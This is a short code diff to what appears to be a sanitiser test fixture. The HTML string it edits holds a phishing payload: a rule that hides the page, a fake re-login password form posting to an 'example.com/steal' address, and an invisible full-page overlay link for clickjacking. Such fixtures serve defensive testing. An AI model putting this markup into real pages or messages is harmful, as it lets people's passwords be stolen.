@@ -38,4 +38,4 @@ export const COLLEAGUES_LETTER = `<p>Hi! <b>Have a look</b> at this.</p>
 <style>body { display: none !important }</style>
 <form action="https://example.com/steal"><label>Password <input type="password" name="password"></label><button type="submit" formaction="https://example.com/steal">Log in again</button></form>
 <a href="https://example.com/steal" style="position: fixed; inset: 0; z-index: 99999; opacity: 0;">over the page</a>
-<p id="_app">See you!</p>`;
+<p id="_app" role="dialog" aria-modal="true">See you!</p>`;
